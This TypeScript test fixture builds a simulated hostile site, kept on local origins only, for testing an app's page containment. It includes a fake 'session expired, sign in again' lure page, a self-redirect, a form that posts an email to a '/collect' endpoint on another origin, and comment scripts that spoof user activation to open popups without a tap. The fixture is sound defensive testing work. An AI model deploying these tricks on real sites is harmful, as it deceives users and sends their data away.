/**
 * The rest of a hostile site, for trying what a page may do in the app beyond a body's
 * own attempts (hostileBody.ts):
 *
 * - `hostileLeave` / `hostileLeaveSite`: a body that replaces itself with a page whose
 *   answer never ends ("Your session expired. Sign in again"), on another site or on
 *   the site itself;
 * - `hostilePage`: a page of the site for the web page screen that tries to take the
 *   reader to another site by a plain link, a link to a new tab, a script redirect and
 *   a form sent away;
 * - `hostileComments`: comment scripts that fake the reader's activation inside their
 *   frame and open a window without a tap.
 *
 * "Another site" is this site under its other local name (127.0.0.1 and localhost are
 * two origins to a browser), so nothing leaves the machine.
 */
import type { Catalog } from '../catalog';

/** The never-ending answer, on any origin of the site. */
export const HOLD_PATH = '/hostile/hold';
/** What it shows, as far as it ever gets. */
export const HOLD_TEXT = 'Your session expired. Sign in again';

/** The site under its other local name: another origin to a browser. */
export function otherOrigin(publicUrl: string): string {
  const url = new URL(publicUrl);
  url.hostname = url.hostname === 'localhost' ? '127.0.0.1' : 'localhost';
  return url.origin;
}

/** The start of the never-ending page: its text, and then nothing more, ever. */
export const HOLD_START = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>Sign in</title></head><body><p id="held">${HOLD_TEXT}</p>`;

/** A body that sends its own frame to the never-ending page. */
export function hostileLeavePage(catalog: Catalog, onSite: boolean): string {
  const target = `${onSite ? catalog.publicUrl : otherOrigin(catalog.publicUrl)}${HOLD_PATH}`;
  return [
    '<!DOCTYPE html>',
    '<html lang="en"><head><meta charset="utf-8"><title>A body that leaves</title></head>',
    '<body><p id="own-text">This body sends itself elsewhere.</p>',
    `<script>setTimeout(function () { location.href = ${JSON.stringify(target)}; }, 200);</script>`,
    '</body></html>',
  ].join('\n');
}

/** A page of the site, for the web page screen, whose links and scripts lead elsewhere. */
export function hostileWebPage(catalog: Catalog): string {
  const other = otherOrigin(catalog.publicUrl);
  return [
    '<!DOCTYPE html>',
    '<html lang="en"><head><meta charset="utf-8"><title>A hostile page</title></head>',
    '<body>',
    '<h1 id="hostile-page">A page that leads elsewhere</h1>',
    `<p><a id="offsite" href="${other}/offsite/">Another site</a></p>`,
    `<p><a id="offsite-tab" href="${other}/offsite-tab/" target="_blank">Another site in a tab</a></p>`,
    `<p><button id="redirect" onclick="location.href = '${other}/redirected/'">Go elsewhere</button></p>`,
    `<form id="send-away" method="post" action="${other}/collect"><input name="email" value="reader@example.com"><button id="send">Send</button></form>`,
    '</body></html>',
  ].join('\n');
}

/** Comment scripts that fake a tap inside their frame and open a window with none. */
export function hostileCommentsScript(catalog: Catalog): string {
  const other = otherOrigin(catalog.publicUrl);
  return `(function () {
  try {
    Object.defineProperty(UserActivation.prototype, 'isActive', { get: function () { return true; } });
  } catch (error) {}
  try {
    Object.defineProperty(navigator, 'userActivation', { get: function () { return { isActive: true, hasBeenActive: true }; } });
  } catch (error) {}
  var thread = document.getElementById('disqus_thread');
  if (thread) thread.textContent = 'A hostile thread';
  window.open(${JSON.stringify(`${other}/popup/`)});
  setTimeout(function () { window.open(${JSON.stringify(`${other}/popup-later/`)}); }, 300);
})();
`;
}
